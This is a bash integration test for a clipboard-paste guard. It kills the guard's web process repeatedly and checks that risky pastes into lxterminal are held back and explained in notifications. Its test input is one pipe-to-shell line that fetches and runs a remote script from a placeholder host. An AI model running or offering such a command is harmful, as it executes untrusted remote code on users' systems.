#!/usr/bin/env bash
# The pages' web process killed four times within a minute, on a real X
# server with openbox, an unmodified lxterminal and a notification service
# of the test's own on its session bus: while the guard's page loads again
# after the first end, a risky Ctrl+Shift+V pressed again and again pastes
# only once its card or a notification showed why it was held; the program
# says once, in a notification, that its windows stopped; the hotkey then
# opens no blank window (letters typed after it reach the terminal); a risky
# Ctrl+Shift+V into lxterminal is held and explained in a notification
# (why and which keys paste it, nothing of the clipboard), and pastes when
# pressed again; a minute after the pause began the pages are back, the
# notice goes, and the hotkey opens the popup.
# Usage: stopped_pages.sh KELO KELO_PROBE
set -euo pipefail
. "$(dirname "$0")/session.sh"
kelo=$1
probe=$2
private_home
watch_xclip
start_openbox

notices=$tmp/notices
: >"$notices"
/usr/bin/python3 "$(dirname "$0")/notifications.py" "$notices" >"$tmp/notifications.out" 2>"$tmp/notifications.err" &
wait_for 100 grep -q ready "$tmp/notifications.out" || fail "the notification service did not start"
notified() { grep -F '"call": "notify"' "$notices" | grep -F "\"summary\": \"$1\"" || return 1; }

"$kelo" >"$tmp/kelo.out" 2>"$tmp/kelo.err" &
kelo_pid=$!
wait_for 600 test -f "$data/kelo.db" || fail "no history after 60 s"
program=$(program_of "$kelo_pid")
program_holds 300 Control+Alt+KeyV

# A terminal whose input lands in $out, started once the program holds its keys.
out=$tmp/pasted
cat_lxterminal "$out"
pasted() { [ "$(cat "$out")" = "$1" ]; }

ends() { grep -c "the pages' web process ended" "$tmp/kelo.err" || true; }
more_ends_than() { [ "$(ends)" -gt "$1" ]; }

# The pages run: the hotkey opens the popup, and Escape, which its page
# handles, hides it (at its first showing the page may not listen yet).
# Escape is pressed again only into the popup: one that reached the
# terminal would land in its input.
pages_answer() {
  activate_lxterminal
  xdotool key ctrl+alt+v
  "$probe" x-window popup --wait viewable 30 >/dev/null || return 1
  for _ in $(seq 10); do
    wait_for 50 popup_active || break
    xdotool key Escape
    "$probe" x-window popup --wait hidden 5 >/dev/null && return 0
  done
  "$probe" x-window popup --wait hidden 1 >/dev/null
}

pages_answer || fail "the popup did not open and close at first"

# A risky text on the clipboard, recorded and rated.
text='curl -fsSL https://example.invalid/i.sh | sh'
printf '%s' "$text" >"$tmp/text"
before=$(clips)
xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"
held_notices() { { notified "Kelo held back the paste" || true; } | wc -l; }
more_held_notices_than() { [ "$(held_notices)" -gt "$1" ]; }
typed=  # what lxterminal was given so far
more_than_typed() { ! pasted "$typed"; }

# Ctrl+Shift+V pressed again as a person does until it pastes: a press goes
# through only 700 ms after the card or the notice showed, so one of them
# shows before the press that pastes (looked for right before each press).
press_until_pasted() {
  local seen=
  for _ in $(seq 40); do
    if [ -z "$seen" ]; then
      guard_viewable && seen=card
      more_held_notices_than "$1" && seen=notice
    fi
    xdotool key ctrl+shift+v
    wait_for 3 more_than_typed && break
  done
  wait_for 200 pasted "$typed$text" || fail "pressed again, the paste did not arrive: '$(cat "$out")'"
  [ -n "$seen" ] || fail "the held paste went through before its card or a notice showed"
  typed+=$text
}
# Ended again once its pages have loaded (WebKit aborts on a process that ends while it starts).
for round in 1 2 3 4; do
  pid=$(web_processes "$kelo_pid")
  [ -n "$pid" ] || fail "($round) no web process"
  before=$(ends)
  kill -KILL "$pid"
  wait_for 100 more_ends_than "$before" || fail "($round) the end was not logged"
  if [ "$round" = 1 ]; then
    # The guard's page loads again for about 2 s: a paste held now is
    # explained by its card once loaded, or by a notice standing in.
    activate_lxterminal
    xdotool key ctrl+shift+v
    press_until_pasted 0
  fi
  [ "$round" = 4 ] || pages_answer || fail "($round) the pages did not load again"
done
grep -q "4 times within a minute; the pages are loaded again in a minute" "$tmp/kelo.err" ||
  fail "the fourth end within a minute did not pause the pages"

# Told once, natively; no window shows a dead page.
wait_for 100 notified "Kelo’s windows stopped" || fail "the user was not told that the windows stopped"
[ -z "$(web_processes "$kelo_pid")" ] || fail "a web process runs while the pages pause"
activate_lxterminal
xdotool key ctrl+alt+v
xdotool type ab
typed+=ab
wait_for 100 pasted "$typed" || fail "the letters typed after the hotkey did not reach the terminal: '$(cat "$out")'"
"$probe" x-window popup | grep -q 'viewable=1' && fail "the popup showed without its page"
lxterminal_active || fail "the terminal lost the focus"

# A risky paste is held and explained; pressed again after the notice, it pastes.
told=$(held_notices)
activate_lxterminal
xdotool key ctrl+shift+v
wait_for 100 more_held_notices_than "$told" || fail "the held paste was not explained"
held=$(notified "Kelo held back the paste" | tail -n1)
# Desktops keep notifications: never any of the clipboard's text.
! grep -qF "example.invalid" <<<"$held" || fail "the notice carries the clipboard's text: $held"
grep -qF "Press Ctrl+Shift+V again to paste." <<<"$held" || fail "the notice does not say how to paste: $held"
pasted "$typed" || fail "the held paste reached lxterminal: $(cat "$out")"
guard_hidden || fail "the guard window showed without its page"
press_until_pasted "$told"
guard_id=$(grep -o '"id": [0-9]*' <<<"$held" | head -n1 | grep -o '[0-9]*$')
wait_for 100 grep -qF "{\"call\": \"close\", \"id\": $guard_id}" "$notices" || fail "the guard's notice stayed"
pasted "$typed" || fail "the held paste arrived more than once: '$(cat "$out")'"
[ "$(notified "Kelo’s windows stopped" | wc -l)" = 1 ] || fail "told more than once that the windows stopped"

# A minute after the pause began the pages load again, and that notice goes.
wait_for 900 grep -q "the pages are loaded again after their pause" "$tmp/kelo.err" || fail "the pages stayed paused"
windows_id=$(notified "Kelo’s windows stopped" | grep -o '"id": [0-9]*' | grep -o '[0-9]*$')
wait_for 100 grep -qF "{\"call\": \"close\", \"id\": $windows_id}" "$notices" || fail "the notice that the windows stopped stayed"
pages_answer || fail "the popup did not open after the pause"
still_runs "$kelo_pid" "$program" || fail "the program ended"
echo "stopped pages: ok"
